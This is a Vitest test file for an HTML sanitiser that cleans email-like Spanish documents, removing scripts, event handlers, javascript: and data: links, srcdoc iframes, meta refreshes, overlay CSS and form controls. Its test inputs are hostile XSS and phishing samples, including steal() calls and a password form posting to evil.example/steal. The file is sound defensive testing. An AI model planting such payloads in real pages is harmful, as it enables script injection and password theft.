// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { ALMHtml } from './alm-html';
import { prepareDocument, prepareDocumentHead, sanitizeFragment } from './html-text';

describe('ALMHtml.isHtml', () => {
  // A whole document is recognised by the upper-case DOCTYPE keyword or by an html element, with
  // or without attributes. Inline markup alone, such as a p or b element, leaves the text a
  // fragment.
  it.each([
    ['<p>Reunión el viernes</p>', false],
    ['<!DOCTYPE HTML><p>x</p>', true],
    ['<!DOCTYPE html><p>x</p>', true],
    ['<html><body>x</body></html>', true],
    ['<html lang="es"><body>x</body></html>', true],
    // Lower-case doctype keyword, no html element: still a fragment.
    ['<!doctype html><p>x</p>', false],
    ['Texto <b>plano</b>', false],
  ])('%s → %s', (text, expected) => {
    expect(ALMHtml.isHtml(text)).toBe(expected);
  });
});

describe('prepareDocumentHead', () => {
  // The function prepends the charset and then prepends the viewport, so the viewport ends up in
  // front. The old viewport must be removed before the new one goes in, or the same selector would
  // take both out.
  it('puts one device-width viewport and the charset first and keeps the other head elements in order', () => {
    const out = prepareDocumentHead(
      '<!DOCTYPE html><html><head><title>Aviso</title><meta name="viewport" content="width=980"><style>p{color:red}</style><meta name="author" content="Dirección"></head><body><p>Hola</p></body></html>',
    );
    // Parsing the answer again lets the order be checked element by element instead of by matching
    // one long string.
    const head = new DOMParser().parseFromString(out, 'text/html').head;
    expect([...head.children].map((e) => e.outerHTML)).toEqual([
      '<meta name="viewport" content="width=device-width, initial-scale=1">',
      '<meta charset="UTF-8">',
      '<title>Aviso</title>',
      '<style>p{color:red}</style>',
      '<meta name="author" content="Dirección">',
    ]);
    // A doctype is no child of the head, so the list above cannot show it; it is checked on the
    // string itself, where it has to be added back because outerHTML of the root element leaves it
    // out.
    expect(out.startsWith('<!DOCTYPE html>')).toBe(true);
  });
});

describe('prepareDocument', () => {
  it('keeps the styles and the web links of a document and drops what could run', () => {
    // Nearly every piece that could run calls steal(): script, load and error handlers, javascript
    // and data addresses, and the inner srcdoc. One word in the last check thus catches whichever
    // of them survives.
    const out = prepareDocument(
      '<!DOCTYPE html><html><head><style>h1{font-size:20px}</style><meta http-equiv="refresh" content="0;url=https://evil.test"><script>steal()</script></head><body onload="steal()"><h1 style="color:blue">Circular</h1><a href="https://colegio.test/circular">ver</a><a href="javascript:steal()">js</a><a href="data:text/html,<script>steal()</script>">data</a><img src="x.png" onerror="steal()"><iframe srcdoc="<script>steal()</script>"></iframe></body></html>',
    );
    expect(out).toContain('<style>h1{font-size:20px}</style>');
    expect(out).toContain('style="color:blue"');
    expect(out).toContain('href="https://colegio.test/circular"');
    // Meta is an allowed tag, so the refresh is disarmed by losing its http-equiv attribute; that
    // is why the attribute name is looked for here.
    expect(out).not.toMatch(/steal|javascript:|data:|http-equiv|srcdoc|<iframe|onerror|onload/);
  });
});

describe('sanitizeFragment', () => {
  // The result goes into a detached element, so the cases can read parsed styles and selectors and
  // don't depend on how the sanitiser spaces its output.
  const cleaned = (html: string) => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeFragment(html);
    return box;
  };

  // Each row gives a label, a style, the properties that must survive and those that must go.
  // Margins are judged side by side: the negative top and left go while the 8px bottom stays. The
  // inset shorthand is checked through its top and left longhands.
  it.each([
    ['a box over the whole screen', 'position: fixed; inset: 0; z-index: 9999; background: red', { background: 'red' }, ['position', 'z-index', 'top', 'left']],
    ['a box moved by its offsets', 'position: absolute; top: -200px; left: 0; right: 0; color: blue', { color: 'blue' }, ['position', 'top', 'left', 'right']],
    ['a box moved by a transform', 'transform: translateY(-900px); font-weight: 700', { 'font-weight': '700' }, ['transform']],
    ['negative margins', 'margin-top: -40px; margin-left: -9999px; margin-bottom: 8px; text-align: center', { 'margin-bottom': '8px', 'text-align': 'center' }, ['margin-top', 'margin-left']],
    ['only text styles', 'color: rgb(0, 0, 255); font-size: 18px; font-style: italic; text-decoration: underline', { color: 'rgb(0, 0, 255)', 'font-size': '18px', 'font-style': 'italic' }, []],
  ])('%s: keeps the text styles, drops what places the box', (_, style, kept, dropped) => {
    const element = cleaned(`<div style="${style}">Aviso</div>`).querySelector('div') as HTMLElement;
    for (const [name, value] of Object.entries(kept)) expect(element.style.getPropertyValue(name)).toBe(value);
    // An unset property reads as an empty string, so this proves the declaration is gone.
    for (const name of dropped) expect(element.style.getPropertyValue(name)).toBe('');
    expect(element.textContent).toBe('Aviso');
  });

  it('drops a style left with nothing to say', () => {
    // The exact string matters: an empty style attribute left behind would fail.
    expect(sanitizeFragment('<p style="position: fixed; z-index: 10">Hola</p>')).toBe('<p>Hola</p>');
  });

  // Controls go but their words stay in document order, so the option and the textarea join as
  // "Sínota". The password input holds no text and leaves nothing.
  it.each([
    ['a password form posting elsewhere', '<form action="https://evil.example/steal"><p>Tu clave</p><input type="password" name="pw"><button>Entrar</button></form>', 'Tu claveEntrar'],
    ['a button that posts by itself', '<p>Ver <button formaction="https://evil.example/steal" form="f">aquí</button></p>', 'Ver aquí'],
    ['a choice and a text box', '<select name="s"><option>Sí</option></select><textarea name="t">nota</textarea>', 'Sínota'],
  ])('never keeps a form or a form control: %s', (_, html, text) => {
    const box = cleaned(html);
    // The two attribute selectors also catch a formaction or form attribute left on an element
    // that is not itself a control.
    expect(box.querySelector('form, input, button, select, option, textarea, [formaction], [form]')).toBeNull();
    expect(box.textContent).toBe(text);
  });
});
